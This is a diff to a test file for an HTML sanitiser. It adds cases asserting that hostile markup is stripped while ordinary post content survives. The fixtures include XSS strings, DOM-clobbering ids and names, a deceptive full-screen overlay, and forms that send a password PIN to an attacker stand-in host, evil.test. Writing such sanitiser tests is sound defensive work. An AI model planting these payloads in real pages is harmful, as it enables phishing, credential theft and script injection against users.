@@ -41,10 +41,36 @@ describe('HtmlRender sanitising', () => {
       'a form posting to javascript:',
       '<form action="javascript:window.__xss = 1"><button>go</button></form>',
     ],
+    [
+      'a form posting off-site',
+      '<form action="https://evil.test/steal" method="post"><input name="pin" type="password"><button type="submit" formaction="https://evil.test/b">Claim</button></form>',
+    ],
+    [
+      'form controls outside a form',
+      '<input type="image" src="x.png"><button onclick="history.back()">Back</button><select><option>1</option></select><textarea>t</textarea>',
+    ],
+    [
+      'a style attribute drawing a full-screen overlay',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Your session expired, call us</div>',
+    ],
+    [
+      'a style attribute inside svg',
+      '<svg style="position:fixed;inset:0"><circle r="4" style="fill:red"/></svg>',
+    ],
+    [
+      'ids and names that overwrite globals of the page',
+      '<img name="config" src="a.png"><a id="SecureStorage" href="/x">x</a><div id="root">r</div><map name="body"></map>',
+    ],
     ['a cut script', '<p>abc</p><script>window.__xss = 1</script>'],
   ])('%s does not survive', (_name, html) => {
     const { root } = renderHtml(html);
-    expect(root.querySelector('script, iframe, object, embed, frame, frameset, style')).toBeNull();
+    expect(
+      root.querySelector(
+        'script, iframe, object, embed, frame, frameset, style, form, input, button, select, option, textarea, [style], [id], [name]',
+      ),
+    ).toBeNull();
+    expect((window as { config?: unknown }).config).toBeUndefined();
+    expect('SecureStorage' in window).toBe(false);
     for (const el of root.querySelectorAll('*')) {
       for (const attr of el.attributes) {
         expect(attr.name).not.toMatch(/^on/i);
@@ -53,6 +79,32 @@ describe('HtmlRender sanitising', () => {
       }
     }
     expect((window as { __xss?: number }).__xss).toBeUndefined();
+  });
+
+  it('keeps the text, links, images, lists, tables and headings of a post', () => {
+    const post =
+      '<h2>New package</h2><h3>Details</h3><p>Get <b>10 GB</b> <i>now</i><br><strong>only</strong> <em>today</em></p>' +
+      '<ul><li>Dial *123#</li></ul><ol><li>Open the app</li></ol>' +
+      '<table><thead><tr><th>Price</th></tr></thead><tbody><tr><td>10,000 kip</td></tr></tbody></table>' +
+      '<img src="https://qorvi.test/p.png" alt="Promo" width="300" height="200">' +
+      '<a href="https://qorvi.test/buy">Buy</a>' +
+      '<form action="https://evil.test"><label>PIN <input name="pin"></label><button>Send it</button></form>';
+    const { root } = renderHtml(post);
+    expect(screen.getByRole('heading', { level: 2, name: 'New package' })).toBeInTheDocument();
+    expect(screen.getByRole('heading', { level: 3, name: 'Details' })).toBeInTheDocument();
+    expect(root.querySelectorAll('b, i, br, strong, em')).toHaveLength(5);
+    expect(screen.getAllByRole('listitem').map((li) => li.textContent)).toEqual([
+      'Dial *123#',
+      'Open the app',
+    ]);
+    expect(screen.getByRole('columnheader', { name: 'Price' })).toBeInTheDocument();
+    expect(screen.getByRole('cell', { name: '10,000 kip' })).toBeInTheDocument();
+    expect(screen.getByRole('img', { name: 'Promo' })).toHaveAttribute('src', 'https://qorvi.test/p.png');
+    expect(screen.getByRole('img', { name: 'Promo' })).toHaveAttribute('width', '300');
+    expect(screen.getByRole('link', { name: 'Buy' })).toHaveAttribute('href', 'https://qorvi.test/buy');
+    // The form's words stay, as text.
+    expect(root).toHaveTextContent('PIN Send it');
+    expect(screen.queryByRole('button')).toBeNull();
   });
 
   it.each([
